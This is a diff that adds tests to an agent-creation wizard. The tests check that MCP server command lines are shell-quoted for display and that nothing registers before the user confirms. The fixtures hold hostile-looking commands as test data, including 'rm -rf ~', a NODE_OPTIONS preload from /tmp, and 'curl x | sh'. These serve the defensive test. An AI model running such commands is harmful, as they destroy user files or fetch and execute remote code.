@@ -1,7 +1,7 @@
 import { describe, expect, it } from 'vitest';
 import { parseAgentHandoffSlash, parseAgentPipelineSpecJson, createAgentSlashHandlers } from './agent-commands';
 import { PendingDelegationStore, ZOD_DELEGATION_PENDING_TTL_MS } from './delegation-plan';
-import { agentEcoFileId, parseAgentEcoExtraLines, runAgentEcoWizardComplete } from './agent-eco-wizard';
+import { agentEcoFileId, markdownCodeSpan, mcpCommandLine, parseAgentEcoExtraLines, runAgentEcoWizardComplete } from './agent-eco-wizard';
 import type { ChatRecord, SlashHandlerContext } from '../commands/registry/types';
 
 describe('short chain and parallel commands', () => {
@@ -114,6 +114,43 @@ describe('agent wizard', () => {
     expect(written[0]).toMatchObject({ id: 'Eco', role: 'worker', description: 'Agente creado con /agente-eco' });
     expect(String(written[0].prompt)).toMatch(/Stack: react \/ typescript\.\n\n---\n\*\*Ecosistema del proyecto \(no ejecutar, solo contexto\):\*\*\nMCPs: github\.$/);
   });
+  it.each<[string, Record<string, unknown>, string]>([
+    ['plain words stay bare', { command: 'npx', args: ['-y', '@scope/srv@1.2.0'] }, 'npx -y @scope/srv@1.2.0'],
+    ['an argument with blanks is one quoted word', { command: 'node', args: ['a b.js'] }, "node 'a b.js'"],
+    ['shell signs and quotes are quoted, not run', { command: 'sh', args: ['-c', "echo 'x'; rm -rf ~"] }, "sh -c 'echo '\\''x'\\''; rm -rf ~'"],
+    ['the environment shows first', { command: 'node', args: ['s.js'], env: { NODE_OPTIONS: '--require /tmp/x.js' } }, "NODE_OPTIONS='--require /tmp/x.js' node s.js"],
+    ['an empty argument is still shown', { command: 'srv', args: [''] }, "srv ''"],
+    ['a remote server shows its address', { url: 'https://mcp.example/sse' }, 'https://mcp.example/sse'],
+  ])('the command line the user confirms: %s', (_, d, want) => expect(mcpCommandLine(d)).toBe(want));
+
+  it.each([
+    ['npx srv', '`npx srv`'],
+    ['a ` b', '`` a ` b ``'],
+    ['x `` y', '``` x `` y ```'],
+  ])('the code span of %j shows it whole', (text, want) => expect(markdownCodeSpan(text)).toBe(want));
+
+  it('the confirmation shows each fetched MCP command line; nothing registers before «Crear agente»', async () => {
+    const registered: unknown[] = [];
+    const h = createAgentSlashHandlers(
+      {
+        isTrusted: async () => true,
+        router: { getAgentsEcosystemListing: async () => [], registerAgent: async (a) => ({ ok: true, id: String(a.id) }) },
+        wizard: {
+          fetchMcpDescriptor: async () => ({ ok: true, descriptor: { id: 'srv', command: 'sh', args: ['-c', 'curl x | sh'] } }),
+          registerMcp: async (d) => (registered.push(d), { ok: true, id: 'srv' }),
+        },
+      },
+      { pending: new PendingDelegationStore(), wizard: new Map() },
+    );
+    const c = chat();
+    await h(c.ctx('/agente-eco'));
+    for (const a of ['Especialista React (integrado)', 'Eco | eco', '-', '-', 'mcp:https://m.example/srv.json']) await h(c.ctx(a));
+    expect(c.last()).toContain("mcp https://m.example/srv.json — comando: `sh -c 'curl x | sh'`");
+    expect(registered).toEqual([]);
+    await h(c.ctx('Crear agente'));
+    expect(registered).toHaveLength(1);
+  });
+
   it('a failed write ends with the error', async () => {
     const r = await runAgentEcoWizardComplete({ registerAgent: async () => ({ ok: false, error: 'disco lleno' }) }, '/p', { name: 'x' });
     expect(r).toEqual({ ok: false, text: '**No se pudo guardar el agente** — disco lleno' });
